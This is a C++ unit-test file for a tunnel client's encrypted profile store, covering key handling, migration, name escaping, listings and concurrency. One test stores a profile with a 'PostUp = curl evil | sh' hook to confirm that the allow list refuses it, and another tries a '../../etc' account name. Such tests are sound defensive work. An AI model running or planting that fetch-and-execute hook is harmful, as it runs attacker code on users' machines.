/*
 * Exercises the sealed profile store: saveConfig seals each profile under a 32-byte master.key
 * with AesGcm into users/<dir>/<name>.conf.enc, and decryptedContent opens and validates it on the
 * way out. The key is created only when absent and is never replaced when damaged or unreadable;
 * keyDamage and every operation needing it report the same message. bootstrap migrates plaintext
 * .conf files into sealed ones. Further tests cover account-to-directory mapping, NFC sorting,
 * listings kept between calls and refreshed when files change, ordering the server's profile
 * first, concurrent claims and failed writes on a full disk.
 */
#include "tunnel/ConfigManager.h"

#include "StoreTestSupport.h"
#include "tunnel/AesGcm.h"
#include "tunnel/ConfigError.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <chrono>
#include <cstring>
#include <functional>
#include <thread>

using namespace tessaron;
using namespace tessaron::test;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::Not;

namespace {

const std::string profileText =
    "[Interface]\nPrivateKey = YAmn6FE+jWVYvg91wcm7cgUYq+cl4jBSHgRXwH9oUdj=\nAddress = 10.8.0.2/32\n"
    "[Peer]\nPublicKey = xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=\nAllowedIPs = 10.0.0.0/8\n"
    "Endpoint = 192.0.2.1:51820\n";

// Runs f and returns the describe() text of any Error it throws, or "(no error)" when it returns
// normally; other exception types are not caught and fail the test.
std::string errorOf(const std::function<void()>& f) {
    try {
        f();
    } catch (const Error& e) {
        return e.describe();
    }
    return "(no error)";
}

// Unlike the staging fixture, this one does not bootstrap, so tests see exactly what the first
// save creates.
class ConfigManagerTest : public ::testing::Test {
protected:
    TempDirectory temp{"store"};
    std::string base = temp.path() + "/data";
    ConfigManager store{base};

    std::string userDir(const std::string& dir) const { return base + "/users/" + dir; }
};

TEST_F(ConfigManagerTest, FreshSaveCreatesDirectoriesKeyAndSealedFile) {
    store.saveConfig("alice", "office", profileText, false);

    // Every directory the first save creates is owner-only, and the key is read-only even to its
    // owner.
    EXPECT_EQ(modeOf(base), 0700u);
    EXPECT_EQ(modeOf(base + "/users"), 0700u);
    EXPECT_EQ(modeOf(userDir("alice")), 0700u);
    EXPECT_EQ(modeOf(base + "/master.key"), 0400u);
    EXPECT_EQ(slurp(base + "/master.key").size(), 32u);
    const std::string sealedPath = userDir("alice") + "/office.conf.enc";
    EXPECT_EQ(modeOf(sealedPath), 0600u);
    // The sealed file is the text's length plus a fixed 28 bytes; with profileText of N bytes the
    // file holds N + 28.
    EXPECT_EQ(slurp(sealedPath).size(), profileText.size() + 28);
    // The file opens with AesGcm directly, so it is exactly the cipher's output with no header of
    // the store's own.
    EXPECT_EQ(AesGcm::open(slurp(base + "/master.key"), slurp(sealedPath)), profileText);
    // A save with the managed flag false writes no managed.json and no plaintext copy.
    EXPECT_THAT(entriesOf(userDir("alice")), ElementsAre("office.conf.enc"));

    EXPECT_EQ(store.decryptedContent("alice", "office"), profileText);
}

TEST_F(ConfigManagerTest, TwoSavesOfOneTextDifferAndBothOpen) {
    store.saveConfig("alice", "a", profileText, false);
    store.saveConfig("alice", "b", profileText, false);
    // Sealing the same text twice gives different bytes, so equal profiles cannot be spotted by
    // comparing files.
    EXPECT_NE(slurp(userDir("alice") + "/a.conf.enc"), slurp(userDir("alice") + "/b.conf.enc"));
    EXPECT_EQ(store.decryptedContent("alice", "a"), profileText);
    EXPECT_EQ(store.decryptedContent("alice", "b"), profileText);
}

// Replacing a key file would leave every profile sealed under it unreadable
// for good: one of the wrong length is reported by everything that needs
// the key, and the store stays as it is.
TEST_F(ConfigManagerTest, MasterKeyOfWrongLengthIsNeverReplaced) {
    // Each length builds a broken key: 0 is empty, 31 is the old key cut short, and 33 is the
    // whole old key with one extra "x".
    for (size_t length : {0u, 1u, 16u, 31u, 33u}) {
        SCOPED_TRACE(length);
        TempDirectory dir{"key"};
        const std::string keyPath = dir.path() + "/master.key";
        const std::string oldKey = AesGcm::randomBytes(32);
        ASSERT_TRUE(std::filesystem::create_directories(dir.path() + "/users/alice"));
        spit(dir.path() + "/users/alice/old.conf.enc", AesGcm::seal(oldKey, profileText));
        spit(dir.path() + "/users/alice/legacy.conf", profileText);
        const std::string cut = (oldKey + "x").substr(0, length);
        spit(keyPath, cut);

        ConfigManager store(dir.path());
        const std::string damaged = "The profile key " + keyPath + " is damaged: " + std::to_string(length) +
                                    (length == 1 ? " byte" : " bytes") + " where 32 are expected.";
        EXPECT_EQ(store.keyDamage(), damaged);
        // bootstrap returns its warnings instead of throwing: the legacy plaintext is left as it
        // is with the key's message attached.
        EXPECT_THAT(store.bootstrap(),
                    ElementsAre("Left the plaintext profile \"" + dir.path() + "/users/alice/legacy.conf\" unsealed: " +
                                damaged));
        // Saving for bob fails too and must not create his directory, as the users listing below
        // shows.
        EXPECT_EQ(errorOf([&] { store.saveConfig("alice", "new", profileText, false); }), damaged);
        EXPECT_EQ(errorOf([&] { store.saveConfig("bob", "new", profileText, false); }), damaged);
        EXPECT_EQ(errorOf([&] { store.decryptedContent("alice", "old"); }), damaged);
        // The damaged key file is byte-for-byte unchanged and no file was added for alice.
        EXPECT_EQ(slurp(keyPath), cut);
        EXPECT_THAT(entriesOf(dir.path() + "/users"), ElementsAre("alice"));
        EXPECT_THAT(entriesOf(dir.path() + "/users/alice"), ElementsAre("legacy.conf", "old.conf.enc"));

        // The whole key put back opens what it sealed.
        spit(keyPath, oldKey);
        // keyDamage reflects the key file as it is now, so the same store recovers without being
        // rebuilt.
        EXPECT_EQ(store.keyDamage(), std::nullopt);
        EXPECT_EQ(store.decryptedContent("alice", "old"), profileText);
    }
}

TEST_F(ConfigManagerTest, AMissingMasterKeyIsCreatedOnlyWhereNoneIs) {
    EXPECT_EQ(store.keyDamage(), std::nullopt);
    store.saveConfig("alice", "office", profileText, false);
    const std::string key = slurp(base + "/master.key");
    ASSERT_EQ(key.size(), 32u);
    EXPECT_EQ(store.keyDamage(), std::nullopt);
    // Another store over the same directory uses the key that is there.
    ConfigManager again(base);
    again.saveConfig("alice", "home", profileText, false);
    EXPECT_EQ(slurp(base + "/master.key"), key);
    // The first store opens what the second sealed, which shows that both used the one key on
    // disk.
    EXPECT_EQ(store.decryptedContent("alice", "home"), profileText);
}

TEST_F(ConfigManagerTest, UnreadableMasterKeyFailsWithoutReplacingIt) {
    // A directory or a symbolic link where the key belongs cannot be read as
    // a key; the operation fails and the entry stays as it is.
    for (bool asLink : {false, true}) {
        TempDirectory dir{"key"};
        const std::string keyPath = dir.path() + "/master.key";
        if (asLink) {
            spit(dir.path() + "/elsewhere", std::string(32, 'k'));
            // A relative link to a valid-looking 32-byte file still counts as unreadable: the
            // expected reason is ELOOP for the link and EISDIR for the directory, in strerror's
            // words.
            ASSERT_EQ(::symlink("elsewhere", keyPath.c_str()), 0);
        } else {
            ASSERT_TRUE(std::filesystem::create_directory(keyPath));
        }
        ConfigManager broken(dir.path());
        const std::string unreadable = "The profile key " + keyPath + " cannot be read: " +
                                       std::strerror(asLink ? ELOOP : EISDIR) + ".";
        EXPECT_EQ(broken.keyDamage(), unreadable);
        EXPECT_EQ(errorOf([&] { broken.saveConfig("alice", "office", profileText, false); }), unreadable);
        EXPECT_EQ(std::filesystem::is_symlink(keyPath), asLink);
        // symlink_status checks the entry itself, so a link is not judged by its target.
        EXPECT_EQ(std::filesystem::is_directory(std::filesystem::symlink_status(keyPath)), !asLink);
        // No sealed file was written in either case.
        EXPECT_FALSE(std::filesystem::exists(dir.path() + "/users/alice/office.conf.enc"));
        // Still failing on the next call, still not replaced.
        EXPECT_EQ(errorOf([&] { broken.saveConfig("alice", "office", profileText, false); }), unreadable);
        EXPECT_EQ(std::filesystem::is_symlink(keyPath), asLink);
    }
}

TEST_F(ConfigManagerTest, DamagedSealedFilesFailClearlyAndStay) {
    store.saveConfig("alice", "office", profileText, false);
    const std::string path = userDir("alice") + "/office.conf.enc";
    const std::string sealed = slurp(path);

    // In words, naming the profile: the cipher's own terms tell a user nothing.
    const std::string unopenable = "Could not open the stored profile 'office': it is damaged or sealed with another key.";
    // 27 bytes is shorter than the 28 a sealing adds, so nothing can be opened.
    spit(path, sealed.substr(0, 27));
    EXPECT_EQ(errorOf([&] { store.decryptedContent("alice", "office"); }), unopenable);
    std::string flipped = sealed;
    // Flipping one bit inside the sealed bytes must fail authentication with the same message as
    // truncation.
    flipped[20] ^= 0x40;
    spit(path, flipped);
    EXPECT_EQ(errorOf([&] { store.decryptedContent("alice", "office"); }), unopenable);
    // A damaged file is neither removed nor rewritten and is still listed.
    EXPECT_EQ(slurp(path), flipped);
    EXPECT_THAT(store.profiles("alice"), ElementsAre("office"));
}

TEST_F(ConfigManagerTest, ReadingAppliesTheAllowListAndReplacesInvalidUtf8) {
    // saveConfig stores the text without checking it; the directive allow list is applied only
    // when reading, naming the sealed file's path.
    store.saveConfig("alice", "hook", profileText + "PostUp = curl evil | sh\n", false);
    EXPECT_EQ(errorOf([&] { store.decryptedContent("alice", "hook"); }),
              "Refusing unsafe config '" + userDir("alice") + "/hook.conf.enc': Config directive not allowed: PostUp");

    // The lone 0xE9 byte is not valid UTF-8 and is read back as U+FFFD, written here as its UTF-8
    // escape.
    store.saveConfig("alice", "latin1", "# caf\xe9\n" + profileText, false);
    EXPECT_EQ(store.decryptedContent("alice", "latin1"), "# caf\ufffd\n" + profileText);
    // After replacement this text has no "=" or section form, so it is rejected as a malformed
    // line with the replaced characters in the message.
    store.saveConfig("alice", "bad", "\xe9t\xe9", false);
    EXPECT_EQ(errorOf([&] { store.decryptedContent("alice", "bad"); }),
              "Refusing unsafe config '" + userDir("alice") + "/bad.conf.enc': Malformed config line: \ufffdt\ufffd");

    // A missing profile and a missing account give the same message, naming only the profile.
    EXPECT_EQ(errorOf([&] { store.decryptedContent("alice", "missing"); }), "Config not found: missing");
    EXPECT_EQ(errorOf([&] { store.decryptedContent("nobody", "office"); }), "Config not found: office");
}

TEST_F(ConfigManagerTest, MigrationSealsPlaintextAndDropsTwins) {
    ASSERT_TRUE(std::filesystem::create_directories(userDir("alice")));
    ASSERT_TRUE(std::filesystem::create_directories(userDir("bob")));
    // Migration seals plaintext byte for byte without validating it, so even an invalid UTF-8 byte
    // survives.
    spit(userDir("alice") + "/legacy.conf", "# not validated\xff\n");
    spit(userDir("alice") + "/bad name.conf", profileText);
    store.saveConfig("bob", "twin", profileText, false);
    const std::string twinSealed = slurp(userDir("bob") + "/twin.conf.enc");
    // A plaintext twin of a sealed profile is removed unread, and the sealed file keeps its
    // earlier bytes.
    spit(userDir("bob") + "/twin.conf", "plaintext that must not be read");
    // A .conf directly under users belongs to no account and is left alone.
    spit(base + "/users/stray.conf", profileText);

    store.bootstrap();

    // "bad name.conf" is not a valid profile name, so it is neither sealed nor removed.
    EXPECT_THAT(entriesOf(userDir("alice")), ElementsAre("bad name.conf", "legacy.conf.enc"));
    EXPECT_EQ(modeOf(userDir("alice") + "/legacy.conf.enc"), 0600u);
    EXPECT_EQ(AesGcm::open(slurp(base + "/master.key"), slurp(userDir("alice") + "/legacy.conf.enc")),
              "# not validated\xff\n");
    EXPECT_THAT(entriesOf(userDir("bob")), ElementsAre("twin.conf.enc"));
    EXPECT_EQ(slurp(userDir("bob") + "/twin.conf.enc"), twinSealed);
    EXPECT_TRUE(std::filesystem::exists(base + "/users/stray.conf"));
    // bootstrap also creates the staged directory, owner-only.
    EXPECT_EQ(modeOf(base + "/staged"), 0700u);
}

TEST_F(ConfigManagerTest, ListingsIgnoreOtherFilesAndSortByCodePoint) {
    for (const char* name : {"b", "B", "_x", "-a", "1", "a", "both"}) store.saveConfig("alice", name, profileText, false);
    // Stray entries: other extensions, a name with a space, a backup suffix, a plaintext twin, a
    // lone plaintext profile and an empty name; only "plain" joins the listing.
    for (const char* stray : {"notes.txt", "with space.conf", "old.conf.enc.bak", "both.conf", "plain.conf", ".conf"})
        spit(userDir("alice") + "/" + stray, profileText);

    // Plain code-point order: "-" (0x2D), "1" (0x31), "B" (0x42), "_" (0x5F), then lower case.
    EXPECT_THAT(store.profiles("alice"), ElementsAre("-a", "1", "B", "_x", "a", "b", "both", "plain"));
    EXPECT_TRUE(store.profiles("nobody").empty());

    store.saveConfig("bob", "a", profileText, false);
    store.saveConfig("bob", "zeta", profileText, false);
    // allProfiles merges every account's names into one sorted list, listing "a" once although
    // alice and bob both have it.
    EXPECT_THAT(store.allProfiles(), ElementsAre("-a", "1", "B", "_x", "a", "b", "both", "plain", "zeta"));

    // A sealed twin wins over the plaintext file; saving removes the plaintext.
    EXPECT_EQ(store.decryptedContent("alice", "both"), profileText);
    store.saveConfig("alice", "plain", profileText, false);
    // Saving a name that only had a plaintext file replaces it with a sealed one.
    EXPECT_FALSE(std::filesystem::exists(userDir("alice") + "/plain.conf"));
}

TEST_F(ConfigManagerTest, UserNamesMapToDirectoriesInsideTheUsersDirectory) {
    struct Case {
        std::string user;
        std::string dir;
    } cases[] = {
        // Names of letters, numbers, "_", "." and "-" keep the directory they always had.
        {"j.doe", "j.doe"},
        {"Zo\u00eb-2_x", "Zo\u00eb-2_x"},
        {"AutoConnect", "AutoConnect"},
        {"_", "_"},
        // Any other name: "%" and the hex of its UTF-8 bytes.
        {"a/b", "%612f62"},
        {"a b", "%612062"},
        {"../../etc", "%2e2e2f2e2e2f657463"},
        {"", "%"},
        {".", "%2e"},
        {"..", "%2e2e"},
        {"tsrly$", "%7473726c7924"},
        {"%612062", "%25363132303632"},
        {"Zo\u00eb!", "%5a6fc3ab21"},
    };
    for (const auto& c : cases) {
        store.saveConfig(c.user, "p", profileText, false);
        EXPECT_TRUE(std::filesystem::exists(userDir(c.dir) + "/p.conf.enc")) << c.user;
        EXPECT_THAT(store.profiles(c.user), ElementsAre("p")) << c.user;
    }
    // No account name, path-like or not, creates anything outside users.
    EXPECT_THAT(entriesOf(base), ElementsAre("master.key", "users"));
    for (const auto& entry : entriesOf(base + "/users")) EXPECT_TRUE(std::filesystem::is_directory(base + "/users/" + entry)) << entry;
}

// Two accounts whose names differ only in a character outside the rule
// never see, open or delete each other's profiles.
TEST_F(ConfigManagerTest, NamesAlikeAfterSanitisingKeepSeparateStores) {
    // "tsrly$" is escaped to its own directory, so it never shares "tsrly_"'s store.
    store.saveConfig("tsrly$", "work", profileText, false);
    EXPECT_THAT(store.profiles("tsrly_"), ElementsAre());
    EXPECT_EQ(errorOf([&] { store.decryptedContent("tsrly_", "work"); }), "Config not found: work");
    EXPECT_FALSE(store.deleteUserProfile("tsrly_", "work"));

    store.saveConfig("tsrly_", "work", "# the other account's\n", false);
    EXPECT_EQ(store.decryptedContent("tsrly$", "work"), profileText);
    EXPECT_EQ(store.decryptedContent("tsrly_", "work"), "# the other account's\n");
    EXPECT_TRUE(store.deleteUserProfile("tsrly_", "work"));
    EXPECT_THAT(store.profiles("tsrly$"), ElementsAre("work"));
}

// Profiles stored under an account name that keeps its directory stay
// where they are and open as before.
TEST_F(ConfigManagerTest, ProfilesStoredEarlierUnderAValidNameStayReadable) {
    // The key is written in advance and profiles are sealed with AesGcm directly, as a store
    // running earlier would have left them.
    const std::string key(32, 'k');
    for (const std::string user : {"j.doe", "Zo\u00eb-2_x", "AutoConnect"}) {
        SCOPED_TRACE(user);
        ASSERT_TRUE(std::filesystem::create_directories(userDir(user)));
        // Each pass writes the same key, so every profile opens under it.
        spit(base + "/master.key", key);
        spit(userDir(user) + "/office.conf.enc", AesGcm::seal(key, profileText));
        spit(userDir(user) + "/legacy.conf", profileText);
    }
    store.bootstrap();
    for (const std::string user : {"j.doe", "Zo\u00eb-2_x", "AutoConnect"}) {
        SCOPED_TRACE(user);
        // bootstrap sealed each legacy.conf in place, so both names are listed under the account's
        // unescaped directory.
        EXPECT_THAT(store.profiles(user), ElementsAre("legacy", "office"));
        EXPECT_EQ(store.decryptedContent(user, "office"), profileText);
        EXPECT_EQ(store.decryptedContent(user, "legacy"), profileText);
    }
}

TEST_F(ConfigManagerTest, DeleteUserProfile) {
    store.saveConfig("alice", "office", profileText, false);
    spit(userDir("alice") + "/office.conf", profileText);
    // Deleting removes both the sealed file and its plaintext twin, leaving the directory empty.
    EXPECT_TRUE(store.deleteUserProfile("alice", "office"));
    EXPECT_TRUE(entriesOf(userDir("alice")).empty());
    // A second delete, or one for an unknown account, returns false rather than throwing.
    EXPECT_FALSE(store.deleteUserProfile("alice", "office"));
    EXPECT_FALSE(store.deleteUserProfile("nobody", "office"));
}

// Names are sorted and told apart in NFC: a decomposed "é" sorts after "z",
// and the two spellings of one name are listed once.
TEST_F(ConfigManagerTest, ListingsSortAndMergeNamesInNfc) {
    std::filesystem::create_directories(userDir("alice"));
    // Six files, of which the decomposed and precomposed spellings are one name in NFC, so five
    // names are expected.
    for (const char* name : {"f", "z", "e\xCC\x81", "\xC3\xA9", "Z", "e"}) spit(userDir("alice") + "/" + name + ".conf", profileText);
    const auto names = store.profiles("alice");
    ASSERT_EQ(names.size(), 5u);
    EXPECT_THAT(std::vector<std::string>(names.begin(), names.begin() + 4), ElementsAre("Z", "e", "f", "z"));
    // Which of the two spellings is listed is not fixed.
    EXPECT_TRUE(names[4] == "e\xCC\x81" || names[4] == "\xC3\xA9") << names[4];
    EXPECT_EQ(store.userProfiles("alice").all, names);
}

// The user's lists may be kept while the directory and its managed list
// show no change since well before they were read; every change made behind
// the store's back, however soon after such a listing, is seen at the next.
TEST(ConfigManagerListings, ChangesBehindTheStoresBackAreSeenAtOnce) {
    using Names = std::vector<std::string>;
    struct Case {
        const char* what;
        std::function<void(const std::string& dir)> change;
        Names all, deletable;
    };
    // Each case changes alice's directory right after a listing, one case per change: a file
    // added, removed or renamed, managed.json rewritten or removed, and the whole directory
    // swapped; the rewrite turns ["b"] into ["a"], which is the same length.
    const Case cases[] = {
        {"a profile file added", [](const std::string& dir) { spit(dir + "/c.conf", profileText); },
         {"a", "b", "c"}, {"a", "c"}},
        {"a profile file removed", [](const std::string& dir) { std::filesystem::remove(dir + "/a.conf.enc"); },
         {"b"}, {}},
        {"a profile file renamed",
         [](const std::string& dir) { std::filesystem::rename(dir + "/a.conf.enc", dir + "/d.conf.enc"); },
         {"b", "d"}, {"d"}},
        // Same length, same file: only its change time tells.
        {"the managed list rewritten in place", [](const std::string& dir) { spit(dir + "/managed.json", R"(["a"])"); },
         {"a", "b"}, {"b"}},
        {"the managed list removed", [](const std::string& dir) { std::filesystem::remove(dir + "/managed.json"); },
         {"a", "b"}, {"a", "b"}},
        {"the directory replaced by another",
         [](const std::string& dir) {
             std::filesystem::rename(dir, dir + ".old");
             std::filesystem::create_directory(dir);
             spit(dir + "/b.conf", profileText);
         },
         {"b"}, {"b"}},
    };
    for (const auto& c : cases) {
        TempDirectory temp("listing");
        const std::string base = temp.path() + "/data";
        // The store is given a 50 ms interval, and the 200 ms sleep below puts the directory's
        // last change well before the listing, so the store may keep it.
        ConfigManager store(base, std::chrono::milliseconds(50));
        store.saveConfig("alice", "a", profileText, false);
        // b is saved as managed, so before any change only a is deletable.
        store.saveConfig("alice", "b", profileText, true);
        const std::string dir = base + "/users/alice";
        std::this_thread::sleep_for(std::chrono::milliseconds(200)); // the directory settles
        ASSERT_EQ(store.userProfiles("alice").all, (Names{"a", "b"})) << c.what;
        // The second call can come from the kept listing and must match the first.
        ASSERT_EQ(store.userProfiles("alice").deletable, (Names{"a"})) << c.what;

        c.change(dir);
        const ConfigManager::UserProfiles lists = store.userProfiles("alice");
        EXPECT_EQ(lists.all, c.all) << c.what;
        EXPECT_EQ(lists.deletable, c.deletable) << c.what;
        // The separate calls must see the change as the combined listing did.
        EXPECT_EQ(store.profiles("alice"), c.all) << c.what;
        EXPECT_EQ(store.deletableProfiles("alice"), c.deletable) << c.what;
    }
}

// A status puts the server's profile first; the store does it from the
// names' compared forms it keeps with a listing, and must come to the same
// order as ordering the plain list, whether the listing was kept or not.
TEST(ConfigManagerListings, TheServerProfileLeadsAsOrderingTheListWould) {
    TempDirectory temp("order");
    const std::string base = temp.path() + "/data";
    ConfigManager store(base, std::chrono::milliseconds(50));
    const std::string dir = base + "/users/alice";
    std::filesystem::create_directories(dir);
    // Upper and lower case, a letter beyond ASCII, the Kelvin sign (whose
    // lower case is an ASCII "k") and two spellings of one letter.
    for (const char* name : {"alpha", "Beta", "b\xC3\xBCro", "\xE2\x84\xAA" "elvin", "kelvin", "zulu", "E\xCC\x81" "cole",
                             "\xC3\xA9" "colf"})
        spit(dir + "/" + name + ".conf", profileText);
    // Server names to try: none, exact, differing in case or in a non-ASCII letter's case, the
    // Kelvin sign, a decomposed accent, a trailing space, empty and unknown.
    const std::optional<std::string> servers[] = {
        std::nullopt, "alpha", "ALPHA", "beta", "B\xC3\x9CRO", "KELVIN", "\xC3\x89" "COLE", "zulu", "Zulu ", "", "none",
    };
    // The first pass reads each listing fresh; the second lets the directory settle and primes a
    // kept listing first, and both passes must match orderProfiles over the plain list.
    for (const bool kept : {false, true}) {
        if (kept) {
            std::this_thread::sleep_for(std::chrono::milliseconds(200)); // the directory settles
            store.userProfiles("alice");
        }
        for (const auto& server : servers) {
            SCOPED_TRACE(server.value_or("(none)") + (kept ? ", kept" : ", read"));
            const ConfigManager::UserProfiles lists = store.userProfiles("alice", server);
            EXPECT_EQ(lists.all, ConfigManager::orderProfiles(store.profiles("alice"), server));
            EXPECT_EQ(lists.deletable, store.deletableProfiles("alice"));
        }
    }
}

TEST(ConfigManagerListings, StagedFilesAddedOrRemovedBehindTheStoresBackAreSeenAtOnce) {
    TempDirectory temp("staging");
    const std::string base = temp.path() + "/data";
    ConfigManager store(base, std::chrono::milliseconds(50));
    store.bootstrap();
    const std::string staged = base + "/staged";
    spit(staged + "/notes.txt", "not a profile");
    std::this_thread::sleep_for(std::chrono::milliseconds(200)); // the directory settles
    // The repeated call can be answered from a kept listing.
    ASSERT_FALSE(store.hasStagedConfig());
    ASSERT_FALSE(store.hasStagedConfig());

    spit(staged + "/office.conf", profileText);
    // A staged file added right after a kept listing is seen at once, and a removal likewise.
    EXPECT_TRUE(store.hasStagedConfig());
    std::this_thread::sleep_for(std::chrono::milliseconds(200));
    ASSERT_TRUE(store.hasStagedConfig());
    ASSERT_TRUE(store.hasStagedConfig());

    std::filesystem::remove(staged + "/office.conf");
    EXPECT_FALSE(store.hasStagedConfig());
}

TEST(ConfigManagerOrder, MovesTheServerProfileToTheFront) {
    using Names = std::vector<std::string>;
    const Names three{"alpha", "beta", "Gamma"};
    struct Case {
        Names names;
        std::optional<std::string> server;
        Names expected;
    } cases[] = {
        {three, "GAMMA", {"Gamma", "alpha", "beta"}},
        {three, "beta", {"beta", "alpha", "Gamma"}},
        {three, "alpha", three},
        {three, std::nullopt, three},
        {three, "delta", three},
        {{"only"}, "other", {"only"}},
        {{"x", "\u00c9cole", "\u00e9cole"}, "E\u0301COLE", {"\u00c9cole", "x", "\u00e9cole"}},
    };
    for (const auto& c : cases) EXPECT_EQ(ConfigManager::orderProfiles(c.names, c.server), c.expected);
}

// Store operations never interleave: concurrent claims hand every staged
// profile to exactly one user.
TEST_F(ConfigManagerTest, ConcurrentClaimsTakeEachStagedProfileOnce) {
    // 24 staged profiles shared among 4 threads that each claim 10 times.
    for (int i = 0; i < 24; ++i) store.saveStagedConfig("pushed" + std::to_string(i), profileText);
    std::vector<std::vector<std::string>> claimed(4);
    std::vector<std::thread> threads;
    for (int t = 0; t < 4; ++t)
        threads.emplace_back([&, t] {
            for (int round = 0; round < 10; ++round) {
                auto names = store.claimStagedConfig("user" + std::to_string(t)).claimed;
                claimed[t].insert(claimed[t].end(), names.begin(), names.end());
            }
        });
    for (auto& t : threads) t.join();
    std::vector<std::string> all;
    for (int t = 0; t < 4; ++t) {
        auto sorted = claimed[t];
        std::sort(sorted.begin(), sorted.end());
        // Each user's store holds as many profiles as that user was told it claimed.
        EXPECT_EQ(store.profiles("user" + std::to_string(t)).size(), sorted.size());
        all.insert(all.end(), sorted.begin(), sorted.end());
    }
    std::sort(all.begin(), all.end());
    EXPECT_EQ(all.size(), 24u);
    // Across all users the claimed names total 24 with no duplicates, so no profile went to two
    // users.
    EXPECT_EQ(std::unique(all.begin(), all.end()), all.end());
    EXPECT_FALSE(store.hasStagedConfig());
}

TEST(ConfigManagerFullDisk, FailedWritesLeaveEarlierFilesIntact) {
    if (!isRoot()) GTEST_SKIP() << "needs root to mount a tmpfs";
    // A 128 KiB tmpfs that the helper can fill to make writes run out of space.
    SmallTmpfs disk("128k");
    ASSERT_TRUE(disk.mounted());
    const std::string base = disk.path() + "/data";
    ConfigManager store(base);
    store.bootstrap();
    store.saveConfig("alice", "office", profileText, false);
    spit(base + "/users/alice/legacy.conf", profileText);
    disk.fill();

    const std::string bigger = profileText + "# " + std::string(16384, 'p') + "\n";
    const std::string error = errorOf([&] { store.saveConfig("alice", "office", bigger, false); });
    // The error names the file relative to the store's base along with the system's reason.
    EXPECT_EQ(error, "Could not write users/alice/office.conf.enc: No space left on device");
    // The failed write leaves no partial or extra file, and the earlier sealed profile still opens
    // with its old text.
    EXPECT_THAT(entriesOf(base + "/users/alice"), ElementsAre("legacy.conf", "office.conf.enc"));
    EXPECT_EQ(store.decryptedContent("alice", "office"), profileText);

    // The staged write fails with the reason, the migration quietly, and
    // both leave their files.
    EXPECT_EQ(store.saveStagedConfig("pushed", bigger), "Could not write staged/pushed.conf: No space left on device");
    EXPECT_FALSE(store.hasStagedConfig());
    // Migration on a full disk fails without an error and leaves legacy.conf as it is.
    store.bootstrap();
    EXPECT_THAT(entriesOf(base + "/users/alice"), ElementsAre("legacy.conf", "office.conf.enc"));

    // Once space is freed, the same migration seals legacy.conf and a larger save succeeds.
    disk.drain();
    store.bootstrap();
    EXPECT_THAT(entriesOf(base + "/users/alice"), ElementsAre("legacy.conf.enc", "office.conf.enc"));
    store.saveConfig("alice", "office", bigger, false);
    EXPECT_EQ(store.decryptedContent("alice", "office"), bigger);
}

} // namespace
